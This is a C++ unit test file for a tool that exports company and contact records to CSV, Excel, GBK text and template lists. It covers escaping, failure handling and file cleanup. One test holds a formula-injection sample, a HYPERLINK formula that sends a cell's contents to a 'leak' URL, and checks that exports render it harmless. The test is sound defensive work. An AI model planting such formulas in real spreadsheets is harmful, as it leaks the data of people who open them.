                                        "a@b.com", "", "2024-05-01 10:30", "第一行\n第二行\t制表", ""}));
    EXPECT_EQ((*records)[3][1], "lü 😀 €");
    EXPECT_EQ((*records)[3][4], "2000000000");
    // Fields without a comma, quote or line break are not quoted.
    EXPECT_NE(bytes.indexOf("\r\n2,北京公司,,  ,0,"), -1);
}

TEST_F(ExportTest, TextIsTabSeparatedGbkWithATabAfterEachValue) {
    VectorSource source = Sample();
    const ExportResult result = WriteText(source, File("a.txt"));
    ASSERT_TRUE(result.ok()) << result.error.toStdString();
    const std::string text = GbkToUtf8(ReadAll(File("a.txt")).toStdString());
    const std::string first =
        "1\t杭州\"新星\"科技, 有限公司\t0571-8888  0571-9999\ta@b.com\t\t2024-05-01 10:30\t第一行 第二行 "
        "制表\t\t\r\n";
    const std::string second = "2\t北京公司\t\t  \t0\t2024-05-02 08:00\t" + kLongJj + "\tx\t\r\n";
    const std::string third = "-3\tlü 😀 €\t\tc@d.cn\t2000000000\t\t_x0041_ 控制\x01符\ty\t\r\n";
    EXPECT_EQ(text, first + second + third);  // no header; GB18030 keeps even the emoji
}

// Records come from any web site: a text value that a spreadsheet program would run as a formula
// reaches a .csv and the contact lists with an apostrophe in front, and so reads as text. The
// .txt export keeps the value as stored; .xlsx and .xls cells are text cells, never formulas.
TEST_F(ExportTest, FormulaLikeValuesAreWrittenAsText) {
    const struct {
        const char* value;
        const char* spreadsheet;  // what a .csv field and a list line hold
    } cases[] = {
        {"=HYPERLINK(\"http://host/leak?\"&A1,\"点击\")", "'=HYPERLINK(\"http://host/leak?\"&A1,\"点击\")"},
        {"=1+2", "'=1+2"},
        {"+86 571 8888 0000", "'+86 571 8888 0000"},
        {"-2+3", "'-2+3"},
        {"@SUM(A1:A9)", "'@SUM(A1:A9)"},
        {"\t=1+2", "'\t=1+2"},
        {"\r=1+2", "'\r=1+2"},
        {"杭州=1+2", "杭州=1+2"},
        {"0571-8888", "0571-8888"},
        {"'=1+2", "'=1+2"},    // an apostrophe of its own is text already
        {"＝1+2", "＝1+2"},    // the full-width sign starts no formula
        {" =1+2", " =1+2"},    // nor does a blank
        {"\n=1+2", "\n=1+2"},  // nor a line feed
    };
    const std::vector<ExportedColumn> columns = {{"id", ColumnKind::Integer}, {"name", ColumnKind::Text}};
    for (const auto& c : cases) {
        SCOPED_TRACE(::testing::PrintToString(std::string(c.value)));
        // A negative number is a number, not a formula: it stays as it is.
        const std::vector<std::vector<Cell>> rows = {{"-3", c.value}};

        VectorSource csvSource(columns, rows);
        ASSERT_TRUE(WriteCsv(csvSource, File("f.csv")).ok());
        const QByteArray bytes = ReadAll(File("f.csv"));
        const auto records = ParseCsv(std::string_view(bytes.constData() + 3, bytes.size() - 3));
        ASSERT_TRUE(records);
        ASSERT_EQ(records->size(), 2u);
        EXPECT_EQ((*records)[1], (std::vector<std::string>{"-3", c.spreadsheet}));

        VectorSource listSource(columns, rows);
        ASSERT_TRUE(ExportColumn(listSource, "name", File("f.txt")).ok());
        EXPECT_EQ(GbkToUtf8(ReadAll(File("f.txt")).toStdString()), std::string(c.spreadsheet) + "\r\n");
        // In a template list every value inserted is one a spreadsheet may split off as a cell.
        VectorSource templateSource(columns, rows);
        ASSERT_TRUE(ExportWithTemplate(templateSource, "<公司名称>,<id>,=<id>", File("t.txt")).ok());
        EXPECT_EQ(GbkToUtf8(ReadAll(File("t.txt")).toStdString()),
                  std::string(c.spreadsheet) + ",-3,=-3\r\n");

        // The tab-separated export keeps the stored text (tabs and line breaks become blanks).
        VectorSource textSource(columns, rows);
        ASSERT_TRUE(WriteText(textSource, File("raw.txt")).ok());
        std::string raw = c.value;
        std::replace_if(
            raw.begin(), raw.end(), [](char ch) { return ch == '\t' || ch == '\r' || ch == '\n'; }, ' ');
        EXPECT_EQ(GbkToUtf8(ReadAll(File("raw.txt")).toStdString()), "-3\t" + raw + "\t\r\n");

        // Spreadsheet files hold the value itself in a text cell, and no formula.
        VectorSource xlsxSource(columns, rows);
        ASSERT_TRUE(WriteXlsx(xlsxSource, File("f.xlsx")).ok());
        const std::optional<Grid> xlsx = ReadXlsx(File("f.xlsx"));
        ASSERT_TRUE(xlsx);
        EXPECT_EQ((*xlsx)[1], (std::vector<ReadCell>{NumberCell("-3"), TextCell(c.value)}));
        const std::optional<QByteArray> sheet = ZipEntry(File("f.xlsx"), "xl/worksheets/sheet1.xml");
        ASSERT_TRUE(sheet);
        EXPECT_EQ(sheet->indexOf("<f"), -1);
        VectorSource xlsSource(columns, rows);
        ASSERT_TRUE(WriteXls(xlsSource, File("f.xls")).ok());
        const std::optional<Grid> xls = ReadXls(File("f.xls"));
        ASSERT_TRUE(xls);
        EXPECT_EQ((*xls)[1], (std::vector<ReadCell>{NumberCell("-3"), TextCell(c.value)}));
        for (const BiffRecord& r : ReadWorkbook(File("f.xls")).sheet)
            EXPECT_NE(r.type, 0x0006) << "a FORMULA record";
    }
}

// ---------------------------------------------------------------------------------------------
// Contact lists

const std::vector<ExportedColumn> kContactColumns = {
    {"id", ColumnKind::Integer}, {"name", ColumnKind::Text}, {"email", ColumnKind::Text},
    {"tel", ColumnKind::Text},   {"fax", ColumnKind::Text},  {"mobile", ColumnKind::Text},
    {"cs1", ColumnKind::Text},
};

VectorSource Contacts() {
    return VectorSource(kContactColumns,
                        {
                            {"1", "甲公司", " a@x.cn ", "0571-1", std::nullopt, "139", "备注<tel>"},
                            {"2", "乙公司<tel>", "  ", "0571-1", "0571-2", "", std::nullopt},
                            {"3", "", "b@y.cn", std::nullopt, "\t", "138", "c"},
                        });
}

std::string ListText(const QString& path) {
    return GbkToUtf8(ReadAll(path).toStdString());
}

TEST_F(ExportTest, ExportColumnWritesEachNonBlankValueUnchanged) {
    const struct {
        const char* column;
        const char* lines;
    } cases[] = {
        {"email", " a@x.cn \r\nb@y.cn\r\n"},  // untrimmed; blank values skipped
        {"tel", "0571-1\r\n0571-1\r\n"},      // duplicates stay
        {"fax", "0571-2\r\n"},                // null and a lone tab skipped
        {"mobile", "139\r\n138\r\n"},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.column);
        VectorSource source = Contacts();
        const QString path = File(c.column) + QStringLiteral(".txt");
        const ExportResult result = ExportColumn(source, c.column, path);
        ASSERT_TRUE(result.ok()) << result.error.toStdString();
        EXPECT_EQ(ListText(path), c.lines);
    }
    VectorSource empty(kContactColumns, {});
    EXPECT_EQ(ExportColumn(empty, "email", File("none.txt")).status, ExportResult::Status::NoRecords);
    EXPECT_FALSE(QFileInfo::exists(File("none.txt")));
    // Records without a value give no line: no empty file either.
    VectorSource blank(kContactColumns, {{"1", "甲公司", "  ", std::nullopt, "\t", "", std::nullopt}});
    const ExportResult noValue = ExportColumn(blank, "fax", File("blank.txt"));
    EXPECT_EQ(noValue.status, ExportResult::Status::NoRecords);
    EXPECT_EQ(noValue.records, 1);
    EXPECT_EQ(noValue.written, 0);
    EXPECT_FALSE(QFileInfo::exists(File("blank.txt")));
    VectorSource counted = Contacts();
    const ExportResult tel = ExportColumn(counted, "fax", File("fax.txt"));
    EXPECT_EQ(tel.records, 3);
    EXPECT_EQ(tel.written, 1);
    VectorSource source = Contacts();
    EXPECT_EQ(ExportColumn(source, "qq", File("qq.txt")).status, ExportResult::Status::Failed);
}

TEST_F(ExportTest, TemplateKeyColumn) {
    const struct {
        const char* lineTemplate;
        const char* key;
    } cases[] = {
        {"<邮件地址>", "email"},
        {"<公司名称>(<电话>) <联系电话>", "name"},
        {"电话：<联系电话>", "tel"},
        {"<手机号码>,<传真号码>", "mobile"},
        {"<email>", "email"},
        {"<职务>", "zw"},
        {"<公司简介>", ""},  // a field of the export, but no contact column
        {"<电话>", ""},
        {"<id>", ""},
        {"<ame>", ""},  // part of "name": no key
        {"<EMAIL>", ""},
        {"a>b<", ""},
        {"没有标记", ""},
    };
    for (const auto& c : cases)
        EXPECT_EQ(TemplateKeyColumn(c.lineTemplate), c.key) << c.lineTemplate;
}

TEST_F(ExportTest, ExportWithTemplateReplacesTheTagsOnce) {
    VectorSource source = Contacts();
    const QString path = File("custom.txt");
    const ExportResult result =
        ExportWithTemplate(source, "<公司名称>(<电话>) <联系电话>/<传真号码> #<id> <cs1> <cs9>", path);
    ASSERT_TRUE(result.ok()) << result.error.toStdString();
    // Key "name": the third record has none. "<电话>" and "<cs9>" name no column and stay; a value
    // holding "<tel>" is not replaced again.
    EXPECT_EQ(ListText(path),
              "甲公司(<电话>) 0571-1/ #1 备注<tel> <cs9>\r\n"
              "乙公司<tel>(<电话>) 0571-1/0571-2 #2  <cs9>\r\n");

    VectorSource defaults = Contacts();
    ASSERT_TRUE(ExportWithTemplate(defaults, "<邮件地址>", File("mail.txt")).ok());
    EXPECT_EQ(ListText(File("mail.txt")), " a@x.cn \r\nb@y.cn\r\n");

    VectorSource noKey = Contacts();
    EXPECT_EQ(ExportWithTemplate(noKey, "<电话><联系电话>", File("nokey.txt")).status,
              ExportResult::Status::NoKeyColumn);
    VectorSource empty(kContactColumns, {});
    EXPECT_EQ(ExportWithTemplate(empty, "<邮件地址>", File("empty.txt")).status,
              ExportResult::Status::NoRecords);
    EXPECT_EQ(Entries(), (QStringList{QStringLiteral("custom.txt"), QStringLiteral("mail.txt")}));
}

// ---------------------------------------------------------------------------------------------
// Names and kinds

// The records read ahead come out whole and in order, whatever the batches; a source that fails
// gives the records before the failure, then the failure; a writer that stops early gets the
// source back with the reader stopped a few batches ahead.
TEST(ReadAheadTest, RecordsInOrderThenTheEndOrTheFailure) {
    for (const long long n : {0LL, 1LL, 511LL, 512LL, 513LL, 5000LL}) {
        SCOPED_TRACE(n);
        CountingSource source(n);
        ReadAheadSource records(source);
        EXPECT_EQ(records.columns().size(), 2u);
        ExportRow row;
        long long seen = 0;
        RowSource::Fetch fetch;
        while ((fetch = records.Next(row)) == RowSource::Fetch::Row) {
            ++seen;
            ASSERT_EQ(row.size(), 2u);
            ASSERT_EQ(row[0].integer, seen);
            ASSERT_EQ(row[1].text, "公司" + std::to_string(seen));
        }
        EXPECT_EQ(fetch, RowSource::Fetch::End);
        EXPECT_EQ(seen, n);
        EXPECT_EQ(records.Next(row), RowSource::Fetch::End);
    }

    CountingSource broken(3000, {}, 1500);
    ReadAheadSource failing(broken);
    ExportRow row;
    long long seen = 0;
    RowSource::Fetch fetch;
    while ((fetch = failing.Next(row)) == RowSource::Fetch::Row)
        ASSERT_EQ(row[0].integer, ++seen);
    EXPECT_EQ(fetch, RowSource::Fetch::Failed);
    EXPECT_EQ(seen, 1500);
    EXPECT_EQ(failing.error(), "database disk image is malformed");

    CountingSource many(1000000);
    {
        ReadAheadSource records(many);
        for (int i = 1; i <= 10; ++i) {
            ASSERT_EQ(records.Next(row), RowSource::Fetch::Row);
            EXPECT_EQ(row[0].integer, i);
        }
        records.Finish();
    }
    ASSERT_EQ(many.Next(row), RowSource::Fetch::Row);
    EXPECT_GT(row[0].integer, 10);
    EXPECT_LT(row[0].integer, 10000);  // memory stays flat: the reader waits for the writer
}

TEST(ExportNames, KindOfExportFileIgnoresCase) {
    const struct {
        const char* path;
        ExportFileKind kind;
    } cases[] = {
        {"/tmp/a.xls", ExportFileKind::Xls},
        {"/tmp/A.XLS", ExportFileKind::Xls},
        {"b.Xlsx", ExportFileKind::Xlsx},
        {"c.CSV", ExportFileKind::Csv},
        {"d.txt", ExportFileKind::Text},
        {"e.TXT", ExportFileKind::Text},
        {"f.db", ExportFileKind::Sqlite},
        {"r.JSONL", ExportFileKind::JsonLines},
        {"r.json", ExportFileKind::None},
        {"g.mdb", ExportFileKind::None},
        {"h", ExportFileKind::None},
        {"/tmp/x.xls/i.doc", ExportFileKind::None},
        {"list.2024.xls", ExportFileKind::Xls},
    };
    for (const auto& c : cases)
        EXPECT_EQ(KindOfExportFile(QString::fromUtf8(c.path)), c.kind) << c.path;
}

TEST(ExportNames, SpreadsheetFileNames) {
    EXPECT_EQ(SpreadsheetFileNames(QStringLiteral("/d/list.xls"), 0, 60000),
              QStringList{QStringLiteral("/d/list.xls")});
    EXPECT_EQ(SpreadsheetFileNames(QStringLiteral("/d/list.xls"), 60000, 60000),
              QStringList{QStringLiteral("/d/list.xls")});
    EXPECT_EQ(SpreadsheetFileNames(QStringLiteral("/d/list.xls"), 60001, 60000),
              (QStringList{QStringLiteral("/d/list1.xls"), QStringLiteral("/d/list2.xls")}));
    EXPECT_EQ(SpreadsheetFileNames(QStringLiteral("/d.x/公司.v2.XLSX"), 2097151, 1048575),
              (QStringList{QStringLiteral("/d.x/公司.v21.XLSX"), QStringLiteral("/d.x/公司.v22.XLSX"),
                           QStringLiteral("/d.x/公司.v23.XLSX")}));
}

TEST(ExportNames, KindOfDeclaredType) {
    EXPECT_EQ(KindOfDeclaredType("INTEGER"), ColumnKind::Integer);
    EXPECT_EQ(KindOfDeclaredType("integer"), ColumnKind::Integer);
    EXPECT_EQ(KindOfDeclaredType("TIMESTAMP"), ColumnKind::DateTime);
    EXPECT_EQ(KindOfDeclaredType("VARCHAR(150)"), ColumnKind::Text);
    EXPECT_EQ(KindOfDeclaredType("TEXT"), ColumnKind::Text);
    EXPECT_EQ(KindOfDeclaredType(""), ColumnKind::Text);
}

// ---------------------------------------------------------------------------------------------
// Failures: no partial file, no changed target, an error naming the file

using Writer = std::function<ExportResult(RowSource&, const QString&, const ExportProgress&)>;
struct WriterCase {
    const char* name;
    Writer write;
    const char* file;
};
const WriterCase kWriters[] = {
    {"xls", WriteXls, "a.xls"},
    {"xlsx", WriteXlsx, "a.xlsx"},
    {"csv", WriteCsv, "a.csv"},
    {"txt", WriteText, "a.txt"},
    {"list",
     [](RowSource& s, const QString& p, const ExportProgress& g) { return ExportColumn(s, "name", p, g); },
     "list.txt"},
    {"template",
     [](RowSource& s, const QString& p, const ExportProgress& g) {
         return ExportWithTemplate(s, "<公司名称>", p, g);
     },
     "tpl.txt"},
};

// Files above this size cannot be written while it is in force (writes fail with EFBIG).
class FileSizeLimit {
public:
    explicit FileSizeLimit(rlim_t bytes) {
        std::signal(SIGXFSZ, SIG_IGN);
        getrlimit(RLIMIT_FSIZE, &old_);
        rlimit limit = old_;
        limit.rlim_cur = bytes;
        setrlimit(RLIMIT_FSIZE, &limit);
    }
    ~FileSizeLimit() { setrlimit(RLIMIT_FSIZE, &old_); }

private:
    rlimit old_;
};

TEST_F(ExportTest, AFullDiskLeavesNoFileAndTheOldTargetIntact) {
    for (const WriterCase& w : kWriters) {
        SCOPED_TRACE(w.name);
        const QString path = File(w.file);
        {
            QFile old(path);
            ASSERT_TRUE(old.open(QIODevice::WriteOnly));
            old.write("old export");
        }
        CountingSource source(130000, Repeat("长", 20));
        ExportResult result;
        {
            FileSizeLimit limit(1 << 20);  // below even the compressed .xlsx (about 2 MB)
            result = w.write(source, path, {});
        }
        EXPECT_EQ(result.status, ExportResult::Status::Failed);
        EXPECT_TRUE(result.error.startsWith(path + QStringLiteral(": "))) << result.error.toStdString();
        EXPECT_TRUE(result.files.isEmpty());
        EXPECT_EQ(Entries(), QStringList{QFileInfo(path).fileName()});
        EXPECT_EQ(ReadAll(path), QByteArray("old export"));
        QFile::remove(path);
    }
}

int OpenDescriptors() {
    return static_cast<int>(
        QDir(QStringLiteral("/proc/self/fd")).entryList(QDir::AllEntries | QDir::NoDotAndDotDot).size());
}

TEST_F(ExportTest, CancelAndSourceFailureLeaveNoFile) {
    const int descriptors = OpenDescriptors();
    for (const WriterCase& w : kWriters) {
        SCOPED_TRACE(w.name);
        const QString path = File(w.file);
        CountingSource cancelled(70000);
        const ExportResult stopped = w.write(cancelled, path, [](long long done) {
            return done == 65000 ? ExportReply::Cancel : ExportReply::Continue;
        });
        EXPECT_EQ(stopped.status, ExportResult::Status::Cancelled);
        EXPECT_EQ(stopped.records, 65000);
        EXPECT_TRUE(stopped.error.startsWith(path)) << stopped.error.toStdString();

        CountingSource broken(100, {}, 50);
        const ExportResult failed = w.write(broken, path, {});
        EXPECT_EQ(failed.status, ExportResult::Status::Failed);
        EXPECT_EQ(failed.error, path + QStringLiteral(": database disk image is malformed"));
        EXPECT_EQ(Entries(), QStringList());
    }
    EXPECT_EQ(OpenDescriptors(), descriptors);  // abandoned workbooks close their files
}

TEST_F(ExportTest, AMissingFolderIsReportedWithTheFile) {
    for (const WriterCase& w : kWriters) {
        SCOPED_TRACE(w.name);
        const QString path = File("missing/") + QString::fromUtf8(w.file);
        CountingSource source(10);
        const ExportResult result = w.write(source, path, {});
        EXPECT_EQ(result.status, ExportResult::Status::Failed);
        EXPECT_EQ(result.error, path + QStringLiteral(": No such file or directory"));
    }
}

TEST_F(ExportTest, WriteExportFileDispatchesOnTheExtension) {
    const struct {
        const char* file;
        const char* magic;
    } cases[] = {
        {"a.XLS", "\xD0\xCF\x11\xE0"},
        {"b.xlsx", "PK"},
        {"c.Csv", "\xEF\xBB\xBF"},
        {"d.TXT", "1\t"},
    };
    for (const auto& c : cases) {
        CountingSource source(3);
        const QString path = File(c.file);
        ASSERT_TRUE(WriteExportFile(source, path).ok()) << c.file;
        EXPECT_TRUE(ReadAll(path).startsWith(c.magic)) << c.file;
    }
    for (const char* file : {"e.db", "f.mdb", "g"}) {
        CountingSource source(3);
        const ExportResult result = WriteExportFile(source, File(file));
        EXPECT_EQ(result.status, ExportResult::Status::Failed) << file;
        EXPECT_FALSE(QFileInfo::exists(File(file)));
    }
}

// An export that finds no record says so and writes no file (no header-only file); one that finds
// some counts what it wrote.
TEST_F(ExportTest, WriteExportFileWritesNoFileWithoutARecord) {
    for (const char* file : {"a.xls", "b.xlsx", "c.csv", "d.txt"}) {
        SCOPED_TRACE(file);
        VectorSource none(kColumns, {});
        const ExportResult result = WriteExportFile(none, File(file));
        EXPECT_EQ(result.status, ExportResult::Status::NoRecords);
        EXPECT_EQ(result.written, 0);
        EXPECT_TRUE(result.files.isEmpty());

        VectorSource sample = Sample();
        const ExportResult written = WriteExportFile(sample, File(file));
        ASSERT_TRUE(written.ok()) << written.error.toStdString();
        EXPECT_EQ(written.written, 3);
        EXPECT_EQ(written.files, QStringList{File(file)});
        QFile::remove(File(file));
    }
    EXPECT_EQ(Entries(), QStringList());
    // The first record read ahead still reaches the file, and a source that fails at once fails.
    CountingSource one(1);
    ASSERT_TRUE(WriteExportFile(one, File("one.csv")).ok());
    EXPECT_TRUE(ReadAll(File("one.csv")).endsWith("\r\n1,公司1\r\n"));
    CountingSource broken(5, {}, 0);
    const ExportResult failed = WriteExportFile(broken, File("broken.csv"));
    EXPECT_EQ(failed.status, ExportResult::Status::Failed);
    EXPECT_EQ(failed.error, File("broken.csv") + QStringLiteral(": database disk image is malformed"));
}

// ---------------------------------------------------------------------------------------------
// Split exports that fail half-way, and part files of exports that were killed

// A spreadsheet file of the test: a header line and one line per record ("<row>:<name>"). The
// fault, when given, runs once the file is complete, before it is renamed into place.
class LineSheet : public SheetFile {
public:
    LineSheet(const QString& target, std::function<void(OutputFile&)> fault) : fault_(std::move(fault)) {
        out_.Create(target);
    }
    OutputFile& output() override { return out_; }
    void Start(const std::vector<ExportedColumn>&) override { out_.Write("new\n"); }
    void AddRow(std::uint32_t row, const ExportRow& values) override {
        out_.Write(std::to_string(row) + ":" + values[1].text + "\n");
    }
    void Finish() override {
        out_.Close();
        if (fault_)
            fault_(out_);
    }

private:
    OutputFile out_;
    std::function<void(OutputFile&)> fault_;
};

class SplitExportTest : public ExportTest {
protected:
    // a1.txt … a5.txt from an export before, with a3.txt a folder when asked.
    void OldFiles(bool thirdIsFolder) {
        for (int n = 1; n <= 5; ++n) {
            const QString name = Numbered(n);
            if (n == 3 && thirdIsFolder) {
                ASSERT_TRUE(QDir().mkdir(name));
                continue;
            }
            QFile old(name);
            ASSERT_TRUE(old.open(QIODevice::WriteOnly));
            old.write("old\n");
        }
    }
    QString Numbered(int n) const { return File("a") + QString::number(n) + QStringLiteral(".txt"); }
    QByteArray Head(int n) const { return ReadAll(Numbered(n)).left(4); }
    // 50 records into files of 10: a1.txt … a5.txt; faultyFile (1 up) meets the fault.
    ExportResult Write(int faultyFile = 0, std::function<void(OutputFile&)> fault = {}) {
        CountingSource source(50);
        int started = 0;
        return WriteSheetFiles(source, File("a.txt"), 10,
                               [&](const QString& target) {
                                   ++started;
                                   return std::make_unique<LineSheet>(
                                       target,
                                       started == faultyFile ? fault : std::function<void(OutputFile&)>());
                               },
                               {});
    }
};

// 50 records to a.txt in files of 10 where a3.txt is a folder: the export stops when it reaches
// the third file, before anything is replaced, and names the folder.
TEST_F(SplitExportTest, ANameTakenByAFolderFailsBeforeAnyFileIsReplaced) {
    OldFiles(true);
    const ExportResult result = Write();
    EXPECT_EQ(result.status, ExportResult::Status::Failed);
    EXPECT_EQ(result.error, Numbered(3) + QStringLiteral(": is a folder"));
    EXPECT_EQ(result.records, 20);  // no work went into the files after the folder
    EXPECT_TRUE(result.files.isEmpty());
    EXPECT_TRUE(result.oldFiles.isEmpty());
    for (int n : {1, 2, 4, 5})
        EXPECT_EQ(Head(n), QByteArray("old\n")) << n;
    EXPECT_EQ(Entries(), (QStringList{QStringLiteral("a1.txt"), QStringLiteral("a2.txt"),
                                      QStringLiteral("a4.txt"), QStringLiteral("a5.txt")}));

    // A folder under the chosen name itself is found before the first file is renamed.
    ASSERT_TRUE(QDir().mkdir(File("b.txt")));
    CountingSource source(5);
    const ExportResult single = WriteSheetFiles(
        source, File("b.txt"), 10,
        [](const QString& target) { return std::make_unique<LineSheet>(target, nullptr); }, {});
    EXPECT_EQ(single.error, File("b.txt") + QStringLiteral(": is a folder"));
    EXPECT_TRUE(QFileInfo(File("b.txt")).isDir());
}

// A rename that fails after the checks (here: the third file's temporary file is gone) leaves
// the files before it replaced and the rest old: the result says which are which.
TEST_F(SplitExportTest, AFailureAfterTheFirstRenameSaysWhichFilesAreNewAndWhichOld) {
    OldFiles(false);
    const ExportResult result =
        Write(3, [](OutputFile& out) { ASSERT_TRUE(QFile::remove(out.temporaryPath())); });
    EXPECT_EQ(result.status, ExportResult::Status::Failed);
    EXPECT_EQ(result.error, Numbered(3) + QStringLiteral(": No such file or directory"));
    EXPECT_EQ(result.files, (QStringList{Numbered(1), Numbered(2)}));
    EXPECT_EQ(result.oldFiles, (QStringList{Numbered(3), Numbered(4), Numbered(5)}));
    EXPECT_EQ(
        ReadAll(Numbered(1)), QByteArray("new\n") + [] {
            QByteArray lines;
            for (int i = 1; i <= 10; ++i)
                lines += QByteArray::number(i) + ":公司" + QByteArray::number(i) + "\n";
            return lines;
        }());
    EXPECT_EQ(Head(2), QByteArray("new\n"));
    for (int n : {3, 4, 5})
        EXPECT_EQ(Head(n), QByteArray("old\n")) << n;
    EXPECT_EQ(Entries().size(), 5);  // no temporary file left

    // Without the fault every file is replaced.
    const ExportResult again = Write();
    ASSERT_TRUE(again.ok()) << again.error.toStdString();
    EXPECT_EQ(again.written, 50);
    for (int n = 1; n <= 5; ++n)
        EXPECT_EQ(Head(n), QByteArray("new\n")) << n;
}

// An export killed with SIGKILL leaves its hidden part file; the next export to that folder
// removes it, but neither the part file of an export still at work nor a file that only looks
// alike.
TEST_F(ExportTest, PartFilesOfAKilledExportAreRemovedByTheNextOne) {
    const pid_t child = fork();
    ASSERT_GE(child, 0);
    if (child == 0) {
        OutputFile out;
        if (out.Create(File("a.csv"))) {
            out.Write("half an export");
            out.Flush();
        }
        raise(SIGKILL);
        _exit(1);
    }
    int status = 0;
    ASSERT_EQ(waitpid(child, &status, 0), child);
    ASSERT_TRUE(WIFSIGNALED(status) && WTERMSIG(status) == SIGKILL);
    const QStringList left = Entries();
    ASSERT_EQ(left.size(), 1);
    EXPECT_TRUE(
        QRegularExpression(QStringLiteral(R"(^\.a\.csv\.[0-9a-f]{8}\.part$)")).match(left[0]).hasMatch())
        << left[0].toStdString();

    OutputFile live;
    ASSERT_TRUE(live.Create(File("b.xlsx")));
    for (const char* name : {".notes.txt.part", ".c.doc.0123abcd.part"}) {
        QFile other(File(name));
        ASSERT_TRUE(other.open(QIODevice::WriteOnly));
    }
    CountingSource source(3);
    ASSERT_TRUE(WriteCsv(source, File("c.csv")).ok());
    QStringList expected = {QStringLiteral(".c.doc.0123abcd.part"), QStringLiteral(".notes.txt.part"),
                            QFileInfo(live.temporaryPath()).fileName(), QStringLiteral("c.csv")};
    expected.sort();
    EXPECT_EQ(Entries(), expected);
    live.Discard();
}

// The .xlsx container: every local header agrees with the central directory (checksum, both
// sizes, method, name), and every entry reads whole with its checksum, for a worksheet stored
// in one piece of compression and for one deflated in many.
TEST_F(ExportTest, XlsxLocalHeadersAgreeWithTheCentralDirectory) {
    VectorSource sample = Sample();
    ASSERT_TRUE(WriteXlsx(sample, File("sample.xlsx")).ok());
    EXPECT_EQ(ZipProblem(File("sample.xlsx")), "");
    CountingSource many(20000, Repeat("长", 20));
    ASSERT_TRUE(WriteXlsx(many, File("many.xlsx")).ok());
    EXPECT_EQ(ZipProblem(File("many.xlsx")), "");
    VectorSource none(kColumns, {});
    ASSERT_TRUE(WriteXlsx(none, File("header.xlsx")).ok());
    EXPECT_EQ(ZipProblem(File("header.xlsx")), "");

    // The check itself: the sizes of the first deflated entry swapped in its local header.
    QByteArray bytes = ReadAll(File("sample.xlsx"));
    qsizetype at = 0;
    while ((at = bytes.indexOf("PK\x03\x04", at)) >= 0 && U16(bytes, at + 8) != 8)
        at += 4;
    ASSERT_GE(at, 0);
    const QByteArray compressed = bytes.mid(at + 18, 4);
    bytes.replace(at + 18, 4, bytes.mid(at + 22, 4));
    bytes.replace(at + 22, 4, compressed);
    QFile swapped(File("swapped.xlsx"));
    ASSERT_TRUE(swapped.open(QIODevice::WriteOnly));
    swapped.write(bytes);
    swapped.close();
    EXPECT_NE(ZipProblem(File("swapped.xlsx")), "");
}

}  // namespace
}  // namespace torvane
